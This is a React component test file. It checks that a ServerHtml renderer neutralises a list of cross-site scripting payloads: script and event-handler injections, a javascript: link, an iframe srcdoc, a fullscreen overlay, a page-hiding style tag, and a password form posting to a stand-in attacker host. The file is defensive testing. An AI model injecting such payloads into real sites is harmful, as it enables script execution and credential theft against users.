import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { ServerHtml } from './server_html';

// What an attacker who controls a story, an article or a topic would send.
const payloads = [
  '<img src=x onerror="window.__pwned = 1">',
  '<script>window.__pwned = 1</script>',
  '<a href="javascript:window.__pwned = 1">领取</a>',
  '<svg><animate onbegin="window.__pwned = 1" attributeName="x"/></svg>',
  '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>',
  '<form action="https://evil.example/"><input name="password"></form>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">点击领取</div>',
  '<style>* { display: none !important }</style>',
];

describe('ServerHtml', () => {
  it('renders every attack payload harmless: nothing runs, no control, nothing covers the app', async () => {
    const { container } = render(<ServerHtml html={`<p>故事</p>${payloads.join('')}`} />);
    await new Promise((resolve) => setTimeout(resolve, 20));
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
    expect(container.querySelector('script, iframe, form, input, style, [onerror], [onbegin]')).toBeNull();
    expect(container.querySelector('a')?.getAttribute('href')).toBeNull();
    for (const element of container.querySelectorAll<HTMLElement>('[style]')) {
      expect(element.style.position).not.toMatch(/fixed|sticky/);
    }
    expect(container.textContent).toContain('故事');
  });
});
